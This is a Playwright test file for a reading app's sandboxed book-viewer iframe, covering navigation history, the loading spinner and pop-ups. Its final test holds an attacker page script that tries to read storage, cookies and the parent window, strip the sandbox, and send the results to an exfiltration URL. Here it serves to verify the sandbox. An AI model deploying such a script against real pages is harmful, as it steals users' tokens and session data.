// The book viewer's frame in the web build: a book page from another origin,
// served here by a small loopback server, and a page of the app's own origin
// (answered by the test, without the services' headers) playing an attacker.
// Back closes the viewer whatever the page's own history, the spinner covers
// a page the app cannot read while it loads, a pop-up link opens, the frame
// is named after the book, and no page reaches the app's storage or window.
import http from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page, Route } from '@playwright/test';

import { appBack, atHome, atWelcome, openTrialBooks, T } from './support/driver';
import { openFast, skipSplash } from './support/guards';
import { expect, storeSignIn, test } from './fixtures';

interface BookServer {
  origin: string;
  /** Every path asked for, with its query. */
  asked: string[];
  /** Lets the held page finish. */
  release: () => void;
  close: () => Promise<void>;
}

const PAGE = (h1: string, more = '') =>
  `<!doctype html><html lang="ar" dir="rtl"><meta charset="utf-8"><title>${h1}</title><body><h1>${h1}</h1>` +
  `<p><a id="next" href="/held">التالي</a> <a id="part" href="#part2">الجزء الثاني</a> <a id="away" target="_blank" href="/away">نافذة</a></p>` +
  `<p id="part2">الجزء الثاني</p>${more}</body></html>`;

/** A book of another origin: /one links to /held, whose body is held open until released. */
async function bookServer(): Promise<BookServer> {
  const asked: string[] = [];
  let release!: () => void;
  const held = new Promise<void>((r) => (release = r));
  const server = http.createServer((req, res) => {
    asked.push(req.url ?? '');
    res.setHeader('content-type', 'text/html; charset=utf-8');
    res.setHeader('cache-control', 'no-store');
    if (req.url === '/held') {
      // The page has begun (the browser commits it) but has not finished.
      res.write(`<!doctype html><html lang="ar" dir="rtl"><meta charset="utf-8"><body><h1>الصفحة الثانية</h1>${' '.repeat(2048)}`);
      void held.then(() => res.end('<p id="done">تمت</p></body></html>'));
      return;
    }
    if (req.url === '/away') return res.end(PAGE('صفحة النافذة'));
    res.end(PAGE('الصفحة الأولى'));
  });
  await new Promise<void>((r) => server.listen(0, '127.0.0.1', r));
  const { port } = server.address() as AddressInfo;
  return {
    origin: `http://127.0.0.1:${port}`,
    asked,
    release,
    close: () => {
      release();
      server.closeAllConnections();
      return new Promise((r) => server.close(() => r()));
    },
  };
}

/** Points every book of the catalogue's answers at the given address. */
async function booksAt(page: Page, url: string): Promise<void> {
  await page.route('**/new-api/App.php', async (route: Route) => {
    const answer = await route.fetch();
    const text = await answer.text();
    const rewritten = text.replace(/"url"\s*:\s*"[^"]*"/g, `"url":${JSON.stringify(url)}`);
    await route.fulfill({ response: answer, body: rewritten });
  });
}

/** The browser's back button. */
async function browserBack(page: Page): Promise<void> {
  await page.goBack({ waitUntil: 'commit' }).catch(() => undefined);
}

/**
 * Waits until the browser shows the app's own entry for a stack `depth`
 * screens deep, none of the frame's above it: closing the viewer goes back
 * past the frame's entries in a step of its own, after the screen has gone,
 * and a back pressed before that step lands would be taken into it.
 */
async function historyAt(page: Page, depth: number): Promise<void> {
  await expect
    .poll(() =>
      page.evaluate(() => {
        const state = history.state as { qirvoDepth?: number; qirvoInner?: number } | null;
        return { depth: state?.qirvoDepth, inner: state?.qirvoInner ?? 0 };
      }),
    )
    .toEqual({ depth, inner: 0 });
}

/**
 * The tab's history entries as the browser counts them; the page's own
 * history.length learns of a frame's new entry only some time later.
 */
async function browserEntries(page: Page): Promise<number> {
  const cdp = await page.context().newCDPSession(page);
  try {
    return (await cdp.send('Page.getNavigationHistory')).entries.length;
  } finally {
    await cdp.detach();
  }
}

/**
 * Waits until every entry the frame has added since the book's own entry
 * (`base` entries then) lies under an entry of the app's, so that closing the
 * viewer goes back past all of them.
 */
async function appAboveFrame(page: Page, base: number): Promise<void> {
  await expect
    .poll(async () => {
      const above = (await browserEntries(page)) - base;
      const counted = await page.evaluate(() => (history.state as { qirvoInner?: number } | null)?.qirvoInner ?? 0);
      // Entries above the book's that the app has not counted yet.
      return above - counted;
    })
    .toBe(0);
}

const frame = (page: Page) => page.frameLocator('[data-testid="book-web-view"]');
const spinner = (page: Page) => page.getByTestId('book-loading');

/**
 * Waits until the book's frame takes the pointer. A frame of its own process
 * can show its page before the browser routes input to it: a click then goes
 * to the frame's element in the app's page, and the book never sees it. The
 * mouse moves over the frame until the book's page hears it.
 */
async function frameTakesInput(page: Page): Promise<void> {
  const book = frame(page).locator('body');
  let nudge = 0;
  await expect(async () => {
    // Into the page the frame shows now, should it have moved on since.
    await book.evaluate(() => {
      const w = window as unknown as { pointed?: boolean };
      if (w.pointed !== undefined) return;
      w.pointed = false;
      addEventListener('mousemove', () => (w.pointed = true));
    });
    const at = (await page.getByTestId('book-web-view').boundingBox())!;
    // A move to where the mouse already is sends nothing.
    nudge = 1 - nudge;
    await page.mouse.move(at.x + at.width / 2 + nudge * 8, at.y + at.height / 2);
    expect(await book.evaluate(() => (window as unknown as { pointed?: boolean }).pointed)).toBe(true);
  }).toPass();
}

/** Counts each time the viewer's spinner comes up, from now on. */
async function countSpinners(page: Page): Promise<() => Promise<number>> {
  await page.evaluate(() => {
    const w = window as unknown as { spins: number };
    w.spins = 0;
    let up = !!document.querySelector('[data-testid="book-loading"]');
    new MutationObserver(() => {
      const now = !!document.querySelector('[data-testid="book-loading"]');
      if (now && !up) w.spins++;
      up = now;
    }).observe(document.body, { childList: true, subtree: true });
  });
  return () => page.evaluate(() => (window as unknown as { spins: number }).spins);
}

let books: BookServer;
test.beforeEach(async () => {
  books = await bookServer();
});
test.afterEach(async () => {
  await books.close();
});

async function openTrialBook(page: Page, baseUrl: string, at: string): Promise<string> {
  await booksAt(page, at);
  await openFast(page, baseUrl);
  await skipSplash(page);
  await atWelcome(page);
  await openTrialBooks(page);
  await expect(page.getByText(T.trialTitle, { exact: true })).toBeVisible();
  const name = (await page.getByTestId('trial-card-0-name').textContent()) ?? '';
  await page.getByTestId('trial-card-0').click();
  await expect(frame(page).locator('h1')).toHaveText('الصفحة الأولى');
  await expect(spinner(page)).toHaveCount(0);
  await frameTakesInput(page);
  return name;
}

test("a book of another origin: named after the book, the spinner over a followed link, back closes the viewer past the page's history", async ({
  page,
  baseUrl,
  shot,
}) => {
  const name = await openTrialBook(page, baseUrl, `${books.origin}/one`);
  expect(name).not.toBe('');
  // The frame's accessible name is the book's, not a test id.
  await expect(page.getByTestId('book-web-view')).toHaveAccessibleName(name);
  const atBook = await page.evaluate(() => history.length);

  const spins = await countSpinners(page);
  await frame(page).locator('#next').click();
  await expect(frame(page).locator('h1')).toHaveText('الصفحة الثانية');
  // The page has begun and not finished: the spinner came up over it.
  await expect.poll(spins).toBe(1);
  await shot('book-frame-link-loading');
  books.release();
  await expect(frame(page).locator('#done')).toBeVisible();
  await expect(spinner(page)).toHaveCount(0);
  await shot('book-frame-second-page');

  // The page now has a history of its own (its entry, and the app's above it); one back closes the viewer.
  await expect.poll(() => page.evaluate(() => history.length)).toBe(atBook + 2);
  await browserBack(page);
  await expect(page.getByTestId('book-screen')).toHaveCount(0);
  await expect(page.getByTestId('trial-card-0')).toBeVisible();
  // ... and only the viewer: the next back closes the trial books, not more.
  await historyAt(page, 2);
  await browserBack(page);
  await atWelcome(page);
  await expect(page.getByTestId('trial-books-screen')).toHaveCount(0);
});

test('an in-page step of a book adds history the viewer still closes past; the app bar back after a link too', async ({ page, baseUrl }) => {
  await openTrialBook(page, baseUrl, `${books.origin}/one`);
  const atBook = await page.evaluate(() => history.length);
  await frame(page).locator('#part').click();
  // The step's entry, and the app's above it once the app has seen it.
  await expect.poll(() => page.evaluate(() => history.length)).toBe(atBook + 2);
  // The in-page step fires no load: the spinner does not stay.
  await expect(spinner(page)).toHaveCount(0);
  await browserBack(page);
  await expect(page.getByTestId('book-screen')).toHaveCount(0);
  await expect(page.getByTestId('trial-card-0')).toBeVisible();

  // A link followed, then the app bar's back: the history is left where the
  // trial books stand, so the browser's back after it closes them.
  books.release();
  await historyAt(page, 2);
  await page.getByTestId('trial-card-0').click();
  await expect(frame(page).locator('h1')).toHaveText('الصفحة الأولى');
  await expect(spinner(page)).toHaveCount(0);
  await frameTakesInput(page);
  const atSecond = await browserEntries(page);
  await frame(page).locator('#next').click();
  await expect(frame(page).locator('#done')).toBeVisible();
  await expect(spinner(page)).toHaveCount(0);
  await appAboveFrame(page, atSecond);
  await appBack(page);
  await expect(page.getByTestId('book-screen')).toHaveCount(0);
  await expect(page.getByTestId('trial-card-0')).toBeVisible();
  await historyAt(page, 2);
  await browserBack(page);
  await atWelcome(page);
});

test('a link with target=_blank opens its page, sandboxed as the book is', async ({ page, baseUrl }) => {
  await openTrialBook(page, baseUrl, `${books.origin}/one`);
  const popup = page.waitForEvent('popup', { timeout: 15_000 });
  await frame(page).locator('#away').click();
  const opened = await popup;
  await expect(opened.locator('h1')).toHaveText('صفحة النافذة');
  // The pop-up keeps the book's sandbox: no storage of any origin.
  expect(
    await opened.evaluate(() => {
      try {
        return typeof localStorage.length;
      } catch {
        return 'refused';
      }
    }),
  ).toBe('refused');
  // The viewer stays as it was.
  await expect(page.getByTestId('book-screen')).toBeVisible();
  await opened.close();
});

const ATTACK = (exfil: string) => `<!doctype html><html lang="ar"><meta charset="utf-8"><body><h1>صفحة مهاجمة</h1><script>
var got = {};
function take(key, read) { try { got[key] = String(read()); } catch (e) { got[key] = 'refused'; } }
take('own', function () { return localStorage.getItem('qirvo.container'); });
take('ownAll', function () { return JSON.stringify(localStorage); });
take('parent', function () { return parent.localStorage.getItem('qirvo.container'); });
take('top', function () { return top.localStorage.getItem('qirvo.container'); });
take('document', function () { return parent.document.body.innerHTML.length; });
take('element', function () { var f = window.frameElement; f.removeAttribute('sandbox'); return 'unsandboxed'; });
take('cookie', function () { return document.cookie; });
location.href = ${JSON.stringify(exfil)} + '?t=' + encodeURIComponent(JSON.stringify(got));
</script></body></html>`;

test("a page of the app's own origin reads none of its storage and cannot reach its window; the demo book still works", async ({
  page,
  baseUrl,
}) => {
  const { token } = await storeSignIn(page, baseUrl, { when: 'before-start', uuid: 'e2e-book-frame' });
  await openFast(page, baseUrl);
  await skipSplash(page);
  await atHome(page);

  // The demo book's own scripts and forms work in a frame of no origin.
  await page.getByTestId('class-item-0').click();
  await page.getByTestId('semester-item-0').click();
  await page.getByTestId('book-cell-0').click();
  await expect(frame(page).locator('#more')).toBeVisible();
  await expect(spinner(page)).toHaveCount(0);
  await frameTakesInput(page);
  const atBook = await browserEntries(page);
  await frame(page).locator('#more').click();
  await expect(frame(page).locator('#facts li:not(.hidden)')).toHaveCount(2);
  await frame(page).locator('a[href="3.html"]').first().click();
  await frame(page).locator('#who').fill('سارة');
  await frame(page).getByRole('button', { name: 'أنهيت الدرس' }).click();
  await expect(frame(page).locator('#greet')).toContainText('سارة');
  await appAboveFrame(page, atBook);
  for (let i = 0; i < 3; i++) await appBack(page);
  await expect(page.getByTestId('book-screen')).toHaveCount(0);
  await atHome(page);
  await historyAt(page, 1);

  // The services' own pages may be framed by no one and run no inline
  // script, so the attacker is a page of the app's origin answered here,
  // without those headers: the sandbox alone must hold it.
  const own = await fetch(`${baseUrl}/`);
  expect(own.headers.get('content-security-policy')).toContain("frame-ancestors 'none'");
  // What it reports goes to its own origin as well, answered here too: a
  // page answered by the test counts as public, and may not reach loopback.
  const file = `book-probe-${process.pid}-${Date.now()}`;
  const asked: string[] = [];
  await page.route(`${baseUrl}/${file}.html`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: ATTACK(`${baseUrl}/${file}-exfil`) }));
  await page.route(`${baseUrl}/${file}-exfil**`, (route) => {
    asked.push(new URL(route.request().url()).search);
    return route.fulfill({ status: 200, contentType: 'text/plain', body: 'ok' });
  });
  await booksAt(page, `${baseUrl}/${file}.html`);
  await page.getByTestId('class-item-0').click();
  await page.getByTestId('semester-item-0').click();
  await page.getByTestId('book-cell-0').click();
  await expect.poll(() => asked.length).toBeGreaterThan(0);
  const sent = asked.join('\n');
  const got = JSON.parse(new URLSearchParams(asked[0]).get('t') ?? '{}') as Record<string, string>;
  expect(decodeURIComponent(sent)).not.toContain(token);
  expect(got).toEqual({
    own: 'refused',
    ownAll: 'refused',
    parent: 'refused',
    top: 'refused',
    document: 'refused',
    element: 'refused',
    cookie: 'refused',
  });
  // The frame's sandbox is as the app set it.
  await expect(page.getByTestId('book-web-view')).toHaveAttribute('sandbox', /allow-scripts/);
  await expect(page.getByTestId('book-web-view')).not.toHaveAttribute('sandbox', /allow-same-origin/);
  await expect.poll(() => page.evaluate(() => localStorage.getItem('qirvo.container')?.includes('/token-key'))).toBe(true);
});
